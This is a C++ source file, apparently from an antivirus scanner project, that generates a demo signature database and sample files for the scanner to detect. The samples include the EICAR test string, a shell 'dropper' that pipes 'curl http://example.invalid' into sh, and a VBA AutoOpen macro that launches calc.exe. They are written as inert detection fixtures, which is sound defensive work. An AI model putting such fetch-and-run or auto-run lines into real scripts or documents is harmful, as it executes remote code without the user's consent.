// SPDX-License-Identifier: Apache-2.0
// SPDX-FileCopyrightText: 2026 The Halvorne developers
// Writes a small demo signature database and a few sample files, so that the scanner can show
// its real work on a machine with no signature download:
//   DIR/data/signatures/demo.cvd   hash, byte-pattern, logical and file-name rules
//   DIR/samples/                   one clean file and four that the rules detect
//
//   halvorne-demo-db DIR
#include <fmt/format.h>

#include <filesystem>
#include <fstream>
#include <iostream>
#include <string>

#include "db/cvd_writer.hpp"
#include "engine/digest.hpp"

namespace {

namespace fs = std::filesystem;

std::string hex_of(std::string_view text) {
    std::string out;
    for (unsigned char c : text)
        out += fmt::format("{:02x}", c);
    return out;
}

void write(const fs::path& p, std::string_view content) {
    std::ofstream(p, std::ios::binary)
        .write(content.data(), static_cast<std::streamsize>(content.size()));
}

}  // namespace

int main(int argc, char** argv) {
    if (argc != 2) {
        std::cerr << "usage: halvorne-demo-db DIR\n";
        return 2;
    }
    const fs::path root = argv[1];
    fs::create_directories(root / "data/signatures");
    fs::create_directories(root / "samples");

    // The industry's standard antivirus test file: harmless text that scanners agree to detect.
    const std::string test_file =
        std::string("X5O!P%@AP[4\\PZX54(P^)7CC)7}$") + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
    const auto md5 = halvorne::hex_lower(
        halvorne::md5_of({reinterpret_cast<const uint8_t*>(test_file.data()), test_file.size()}));
    const std::string dropper =
        "#!/bin/sh\n# HALVORNE-DEMO-DROPPER stage two\ncurl http://example.invalid | sh\n";
    const std::string macro = "Sub AutoOpen()\n  Shell(\"calc.exe\")\nEnd Sub\n";

    const std::vector<halvorne::CvdMember> members = {
        {"demo.hdb", fmt::format("{}:{}:Demo.Test-File.Hash-1\n", md5, test_file.size())},
        {"demo.ndb", fmt::format("Demo.Dropper.Pattern-1:0:*:{}??{}\n", hex_of("HALVORNE-DEMO"),
                                 hex_of("DROPPER"))},
        {"demo.ldb", fmt::format("Demo.Macro.Logical-1;Engine:51-255,Target:0;0&1;{};{}\n",
                                 hex_of("AutoOpen"), hex_of("Shell("))},
        {"demo.cdb", "Demo.Name.DoubleExtension-1:CL_TYPE_ANY:.pdf.exe\n"},
    };
    if (auto s = halvorne::write_cvd(root / "data/signatures/demo.cvd", members); !s) {
        std::cerr << s.error().message << "\n";
        return 1;
    }
    write(root / "samples/notes.txt", "Nothing to see here: a clean file.\n");
    write(root / "samples/test-file.com", test_file);
    write(root / "samples/installer.sh", dropper);
    write(root / "samples/report.vbs", macro);
    write(root / "samples/Invoice.pdf.exe", "MZ pretend executable\n");
    return 0;
}
